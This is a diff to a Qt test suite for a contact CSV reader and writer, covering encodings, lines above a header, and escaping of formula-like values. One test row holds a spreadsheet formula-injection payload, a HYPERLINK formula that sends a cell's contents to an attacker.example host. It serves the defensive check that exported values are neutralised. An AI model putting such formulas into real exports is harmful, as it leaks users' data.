@@ -60,6 +60,14 @@ QByteArray crlf(QByteArray lines) {
     return lines.replace("\n", "\r\n");
 }
 
+// UTF-16 LE after its byte order mark.
+QByteArray utf16le(const QString& text) {
+    QByteArray bytes("\xFF\xFE");
+    for (const QChar c : text)
+        bytes.append(char(c.unicode() & 0xFF)).append(char(c.unicode() >> 8));
+    return bytes;
+}
+
 // What the details of an entry look like once filled in.
 const QString SomeDetails =
     QStringLiteral("\r\nAddress: 1 Main St\r\n\r\nCity: Springfield\r\n\r\nState:\r\n\r\nZip:\r\n\r\n"
@@ -144,6 +152,13 @@ private slots:
                           "e 1;50667;K\xF6ln;DE\r\n")
             << "n Müller;José;;;\nadr[home] ;;Straße 1;Köln;;50667;DE\ntel[cell] +49 170 1234567\n"
                "email[] jose@example.de";
+        // A mail program's export: UTF-16 with a mark, every field quoted, CR LF.
+        QTest::newRow("UTF-16 LE, every field quoted")
+            << utf16le(
+                   QString::fromUtf8(crlf("\"First Name\",\"Last Name\",\"E-mail Address\",\"Mobile Phone\",\"Notes\"\n"
+                                          "\"Zo\xC3\xAB\",\"Doe\",\"zoe@example.com\",\"+1 555 0100\",\"\xE2\x98\x95, "
+                                          "\"\"black\"\"\"\n")))
+            << "n Doe;Zoë;;;\ntel[cell] +1 555 0100\nemail[] zoe@example.com\nnote ☕, \"black\"";
         QTest::newRow("headers in any case and spacing")
             << QByteArray(" first name ,LAST NAME,e_mail,Zip Code,Cell,Title,Company Name,Full Name\n"
                           "Dana,Lee,dana@example.net,02139,555-0301,CTO,Initech,Dana Q. Lee\n")
@@ -246,6 +261,50 @@ private slots:
         QCOMPARE(describe(read.problems), problems);
     }
 
+    // Lines before the header are passed over when a later line names columns we know, and said.
+    void linesBeforeHeader_data() {
+        QTest::addColumn<QByteArray>("bytes");
+        QTest::addColumn<QString>("contacts");
+        QTest::addColumn<int>("linesBefore");
+        // A professional network's connections export: a note, a quoted sentence, a blank line.
+        QTest::newRow("a note, a quoted sentence and a blank line")
+            << crlf("Notes:\n\"When exporting your connection data, you may notice that some of the email "
+                    "addresses are missing. You will only see email addresses for connections who have allowed "
+                    "their connections to see or download their email address.\"\n\n"
+                    "First Name,Last Name,URL,Email Address,Company,Position,Connected On\n"
+                    "Anna,Smith,https://www.example.com/in/anna-smith-0a1b2c,,Acme,Engineer,14 Mar 2024\n"
+                    "Bo,Li,https://www.example.com/in/bo-li,bo@example.com,,,02 Jan 2023\n")
+            << "5:5 n Smith;Anna;;;\norg Acme\nurl https://www.example.com/in/anna-smith-0a1b2c\n"
+               "field Position=Engineer\nfield Connected On=14 Mar 2024\n"
+               "6:6 n Li;Bo;;;\nemail[] bo@example.com\nurl https://www.example.com/in/bo-li\n"
+               "field Connected On=02 Jan 2023"
+            << 3;
+        // The delimiter is the header's, not the title's.
+        QTest::newRow("a title with commas above semicolons")
+            << crlf("My contacts, exported 14.03.2024, 1 entry\nName;E-mail;Notes\nAnn;ann@example.com;a, b\n")
+            << "3:3 fn Ann\nemail[] ann@example.com\nnote a, b" << 1;
+        QTest::newRow("a header of one known column")
+            << QByteArray("Name,Custom\nNotes,x\nCompany,y\n")
+            << "2:2 fn Notes\nfield Custom=x\n3:3 fn Company\nfield Custom=y" << 0;
+        QTest::newRow("a header-like line inside a quoted field")
+            << QByteArray("Name,Custom\nAnn,\"x\nFirst Name,Last Name\n\"\n")
+            << "2:2 fn Ann\nfield Custom=x\\nFirst Name,Last Name\\n"
+            << 0;
+    }
+    void linesBeforeHeader() {
+        QFETCH(QByteArray, bytes);
+        QFETCH(QString, contacts);
+        QFETCH(int, linesBefore);
+        CsvFileInfo info;
+        const ReadResult read = readCsv(bytes, {}, &info);
+        QStringList out;
+        for (const ReadContact& c : read.contacts)
+            out << QStringLiteral("%1:%2 ").arg(c.number).arg(c.line) + describe(c.contact);
+        QCOMPARE(out.join(u'\n'), contacts);
+        QCOMPARE(describe(read.problems), QString());
+        QCOMPARE(info.linesBeforeHeader, linesBefore);
+    }
+
     void writer_data() {
         QTest::addColumn<QString>("delimiter");
         QTest::addColumn<QByteArray>("bytes");
@@ -255,14 +314,14 @@ private slots:
                           "E-mail,Details\r\n"
                           "\"Smith, Anna\",1 Main St; Apt 2,Springfield,IL,62701,555-0100,+1 555 0101,,"
                           "03/14/1961,anna@example.com,\"\r\nAddress: 1 Main St; Apt 2\r\n\"\r\n"
-                          "-Bob-,9 Work Rd,Metropolis,,,,,555-0200,12/31,,\r\n");
+                          "'-Bob-,9 Work Rd,Metropolis,,,,,555-0200,12/31,,\r\n");
         QTest::newRow("semicolon")
             << ";"
             << QByteArray("\xEF\xBB\xBFName;Address;City;State;Zip;Home Phone;Cell Phone;Work Phone;Date of Birth;"
                           "E-mail;Details\r\n"
                           "Smith, Anna;\"1 Main St; Apt 2\";Springfield;IL;62701;555-0100;+1 555 0101;;"
                           "03/14/1961;anna@example.com;\"\r\nAddress: 1 Main St; Apt 2\r\n\"\r\n"
-                          "-Bob-;9 Work Rd;Metropolis;;;;;555-0200;12/31;;\r\n");
+                          "'-Bob-;9 Work Rd;Metropolis;;;;;555-0200;12/31;;\r\n");
     }
     void writer() {
         QFETCH(QString, delimiter);
@@ -324,6 +383,11 @@ private slots:
             << QString(QChar(0)) + "x" << QString("\x01\u0081\u008D\u008F\u0090\u009D") + QChar(0);
         QTest::newRow("formula characters") << "=SUM(A1)"
                                             << "+1 555\r\n-Anna-\r\n@home";
+        // A name from a received card; texts that really start with apostrophes.
+        QTest::newRow("formulas and apostrophes") << "=HYPERLINK(\"http://attacker.example/?x=\"&A2,\"Open\")"
+                                                  << "'=1+2\r\n''-x\r\n'";
+        QTest::newRow("a name of apostrophes before a formula") << "''@x"
+                                                                << "-Anna-";
         QTest::newRow("empty details") << "Anna"
                                        << "";
         QTest::newRow("empty name") << ""
@@ -383,8 +447,8 @@ private slots:
         Contact c;
         c.exactName = QStringLiteral("Anna");
         c.exactDetails = SomeDetails;
-        c.addresses = {{{}, {}, " 1 Main St\r\nBack door ", "Spring;field", "IL", "0627", {}, {"home"}}};
-        c.phones = {{"555-0100", {"home"}}, {"\"555\" 0101", {"cell"}}, {"+1 555 0102", {"work"}}};
+        c.addresses = {{{}, {}, " 1 Main St\r\nBack door ", "Spring;field", "=IL", "0627", {}, {"home"}}};
+        c.phones = {{"-555-0100", {"home"}}, {"\"555\" 0101", {"cell"}}, {"+1 555 0102 ext 3", {"work"}}};
         c.emails = {{"anna@example.com", {}}};
         c.birthday = {1961, 3, 14};
         Contact noYear = c;
